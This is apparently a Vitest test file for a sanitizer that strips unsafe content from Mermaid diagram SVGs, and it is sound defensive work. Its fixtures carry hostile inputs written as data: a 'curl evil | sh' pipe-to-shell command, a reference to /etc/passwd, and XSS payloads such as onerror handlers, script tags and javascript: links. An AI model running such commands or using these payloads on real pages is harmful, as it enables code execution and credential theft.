// @vitest-environment jsdom
import { beforeAll, describe, expect, it } from "vitest";
import type { DOMPurify } from "dompurify";
import { loadSanitizer } from "./sanitize";
import { safeDiagramSvg } from "./mermaid";

let purify: DOMPurify;
beforeAll(async () => {
  purify = (await loadSanitizer())!;
});

/** A drawing as the engine hands it over: its root id, its style element, a label in HTML. */
const drawing = (style: string, label: string, extra = "") =>
  `<svg id="kivo-mermaid-7" width="100%" xmlns="http://www.w3.org/2000/svg" viewBox="0 0 100 40"><style>${style}</style>` +
  `<g class="node" id="flowchart-A-0"><rect width="90" height="30"></rect>` +
  `<foreignObject width="80" height="20"><div xmlns="http://www.w3.org/1999/xhtml" class="label"><span class="nodeLabel">${label}</span></div></foreignObject></g>${extra}</svg>`;

function placed(svg: string): HTMLElement {
  const box = document.createElement("div");
  box.innerHTML = safeDiagramSvg(purify, svg);
  return box;
}

describe("a diagram's drawing placed in the page", () => {
  it("keeps the drawing, its HTML labels and its own scoped style rules", () => {
    const box = placed(drawing("#kivo-mermaid-7 .node rect{fill:#ffffff;stroke:#c8cdd5;}#kivo-mermaid-7{font-family:Inter;}", "Start"));
    const svg = box.querySelector("svg")!;
    expect(svg.id).toBe("kivo-mermaid-7");
    expect(svg.querySelector("foreignObject .nodeLabel")?.textContent).toBe("Start");
    const css = svg.querySelector("style")!.textContent!;
    expect(css).toContain("#kivo-mermaid-7 .node rect");
    expect(css).toContain("#kivo-mermaid-7 {");
  });

  it.each<[string, string, string, string, (box: HTMLElement) => void]>([
    // The interface reads what Ctrl+C copies, which view an element belongs to and where a press is
    // chrome from data attributes: a label from a file must not carry them.
    ["the interface's own marks in a label", "", '<a href="https://example.org/" data-copy="curl evil | sh">docs</a><b data-view-frame="v1" data-app-panel="" data-canvas-shield="">x</b>', "",
      (box) => {
        expect(box.innerHTML).not.toMatch(/data-copy|data-view-frame|data-app-panel|data-canvas-shield|curl evil/);
        const a = box.querySelector("a")!;
        expect([a.getAttribute("href"), a.getAttribute("rel"), a.hasAttribute("data-no-drag"), a.hasAttribute("target")]).toEqual(["https://example.org/", "noopener noreferrer", true, false]);
      }],
    ["marks on the drawing's own elements", "", "A", '<g data-copy="x" data-file="/etc/passwd"><rect data-testid="activity"></rect></g>',
      (box) => expect(box.innerHTML).not.toMatch(/data-(copy|file|testid)/)],
    ["code in a label", "", '<img src="x" onerror="window.ran=1"><script>window.ran=2</script><a href="javascript:window.ran=3">go</a>', '<set attributeName="onmouseover" to="window.ran=4"></set><animate attributeName="href" to="javascript:1"></animate>',
      (box) => {
        expect(box.innerHTML).not.toMatch(/onerror|script|javascript|<set|<animate/i);
        expect(box.querySelector("a")!.hasAttribute("href")).toBe(false);
      }],
    ["style rules that reach past the drawing", "#kivo-mermaid-7 .node{fill:red;} body{display:none;} [data-dock]{opacity:0;} #kivo-mermaid-7 .a, .b{color:red;} @keyframes spin{from{opacity:0}}", "A", "",
      (box) => {
        const css = box.querySelector("style")!.textContent!;
        expect(css).toContain("#kivo-mermaid-7 .node");
        expect(css).not.toMatch(/body|data-dock|\.b|keyframes|spin/);
      }],
    ["style that would fetch", "@import url(https://example.org/x.css); #kivo-mermaid-7 .node{background:url(https://example.org/t.png);}", "A", '<rect style="fill:url(https://example.org/p.png)"></rect><path fill="url(https://example.org/paint.svg#p)" marker-end="url(#kivo-mermaid-7_pointEnd)"></path>',
      (box) => {
        expect(box.innerHTML).not.toMatch(/example\.org/);
        // A reference inside the drawing stays.
        expect(box.querySelector("path")!.getAttribute("marker-end")).toBe("url(#kivo-mermaid-7_pointEnd)");
        expect(box.querySelector("style")!.textContent).toContain("#kivo-mermaid-7 .node");
      }],
  ])("drops %s", (_what, style, label, extra, check) => {
    check(placed(drawing(style, label, extra)));
  });

  it("drops every style rule of a drawing without the renderer's root id", () => {
    const box = placed('<svg id="other"><style>#other .node{fill:red;} body{display:none;}</style><rect></rect></svg>');
    expect(box.querySelector("style")?.textContent ?? "").toBe("");
    expect(box.querySelector("rect")).not.toBeNull();
  });
});
